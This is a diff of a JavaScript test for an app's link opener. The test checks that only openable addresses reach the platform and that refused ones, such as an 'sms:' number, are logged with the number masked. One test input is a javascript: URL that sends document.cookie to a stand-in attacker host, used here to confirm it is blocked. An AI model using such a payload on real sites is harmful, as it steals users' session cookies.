@@ -63,9 +63,13 @@ it('hands only openable addresses to the platform and logs the refused ones brie
   try {
     await open(' https://brand.example/a ');
     await open('javascript:fetch("https://evil.example/?c="+document.cookie)');
+    await open('sms:+34612345678');
   } finally {
     restore();
   }
   expect(platform.mock.calls).toEqual([['https://brand.example/a']]);
-  expect(warnings).toEqual(['Not opening an address the app does not open: "javascript:fetch"']);
+  expect(warnings).toEqual([
+    'Not opening an address the app does not open: "javascript:fetch"',
+    'Not opening an address the app does not open: "sms:+***********"',
+  ]);
 });
